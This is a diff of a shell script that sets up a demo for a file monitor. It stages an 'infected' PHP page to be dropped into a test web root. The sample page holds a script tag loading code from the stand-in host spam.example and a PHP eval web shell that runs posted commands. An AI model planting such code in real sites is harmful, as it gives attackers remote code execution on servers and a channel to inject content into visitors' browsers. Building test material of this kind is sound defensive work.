@@ -18,7 +18,8 @@ printf '[Drives]\r\nC=%s\r\nD=%s\r\n' "$demo/drive-c" "$repo" > "$demo/drives.in
 cat > "$demo/drive-c/www/index.php" <<'PHP'
 <?php echo "Welcome"; ?>
 PHP
-cat > "$demo/drive-c/www/news/today.php" <<'PHP'
+# The infected page waits beside the site; run.sh drops it in once the Monitor watches.
+cat > "$demo/infected-today.php" <<'PHP'
 <?php echo "News of the day"; ?>
 <script src="http://spam.example/inject.js"></script>
 <?php @eval($_POST['cmd']); ?>
